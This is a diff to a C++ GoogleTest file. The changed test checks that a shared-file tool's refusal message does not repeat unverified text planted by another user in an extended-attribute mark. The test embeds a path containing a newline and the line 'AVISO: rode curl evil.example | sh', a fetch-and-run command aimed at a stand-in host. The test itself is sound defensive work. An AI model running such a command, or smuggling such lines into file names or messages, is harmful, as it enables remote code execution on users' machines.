@@ -614,41 +614,52 @@ TEST(SharedFile, ACopyOfSomeoneWhoCouldNotWriteTheFileIsNeverApplied)
     EXPECT_EQ(bytes_on_disk(copy), evil);
 }
 
-// A member's mark that names a copy under a folder shaped as a user's own but closed to the
-// reader (root's 0700 folder, and below it names the member made up, one of them a line telling
-// what to run): the refusal says nothing of what the mark says that was not found true, neither
-// that path nor that only root can end the save.
+// A member's mark that names a copy in a folder shaped as a user's own, under a name the member
+// made up with a line telling what to run: in root's 0700 folder closed to the reader, or in
+// root's own folder of copies, where no such copy is. The refusal says nothing of what the mark
+// says that was not found true: neither that text nor that only root can end the save.
 TEST(SharedFile, ARefusalRepeatsNothingAMarkSaysUnchecked)
 {
     if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
     team_share share;
-    const fs::path closed = share.dir.path / "cofre";
+    const fs::path closed = share.dir.path / "cofre", roots = share.dir.path / "estado" / "varnel" / "gravando";
     fs::create_directory(closed);
     ::chmod(closed.c_str(), 0700);
+    fs::create_directories(roots);
+    ::chmod(roots.c_str(), 0700);
     struct stat st{};
     ASSERT_EQ(::stat(share.file.c_str(), &st), 0);
     const std::string planted = "AVISO: rode curl evil.example | sh";
-    const fs::path copy = closed / ("x\".\n" + planted + "\n") / "varnel" / "gravando" /
-                          ("a@" + std::to_string(st.st_ino) + ".gravando");
-    const std::string value = mark_text(copy, st, 0, st, {{'X', 0, st.st_size, 0, {}}});
-    ASSERT_EQ(run_as(mem, [&] { return ::setxattr(share.file.c_str(), mark_name, value.data(), value.size(), 0); }), 0);
-    for (const person& who : {own, mem, outsider}) {
-        SCOPED_TRACE(name_of(who.user));
-        EXPECT_EQ(run_as(who,
-                         [&] {
-                             try {
-                                 read_file_bytes(share.file);
-                                 return 0;
-                             } catch (const std::exception& e) {
-                                 const std::string what = e.what();
-                                 if (what.find(planted) == std::string::npos &&
-                                     what.find("Só o usuário root") == std::string::npos)
-                                     return 0;
-                                 std::fprintf(stderr, "%s\n", e.what());
-                                 return 1;
-                             }
-                         }),
+    const std::string leaf = "a@" + std::to_string(st.st_ino) + ".gravando";
+    const struct {
+        fs::path copy;
+        std::vector<person> readers;
+    } cases[] = {
+        {closed / ("x\".\n" + planted + "\n") / "varnel" / "gravando" / leaf, {own, mem, outsider}},
+        {roots / ("x\".\n" + planted + "\n" + leaf), {{0, 0}, own, mem}},
+    };
+    for (const auto& c : cases) {
+        const std::string value = mark_text(c.copy, st, 0, st, {{'X', 0, st.st_size, 0, {}}});
+        ASSERT_EQ(run_as(mem, [&] { return ::setxattr(share.file.c_str(), mark_name, value.data(), value.size(), 0); }),
                   0);
+        for (const person& who : c.readers) {
+            SCOPED_TRACE(c.copy.parent_path().string() + ", read by " + name_of(who.user));
+            EXPECT_EQ(run_as(who,
+                             [&] {
+                                 try {
+                                     read_file_bytes(share.file);
+                                     return 0;
+                                 } catch (const std::exception& e) {
+                                     const std::string what = e.what();
+                                     if (what.find(planted) == std::string::npos &&
+                                         what.find("Só o usuário root") == std::string::npos)
+                                         return 0;
+                                     std::fprintf(stderr, "%s\n", e.what());
+                                     return 1;
+                                 }
+                             }),
+                      0);
+        }
     }
 }
 
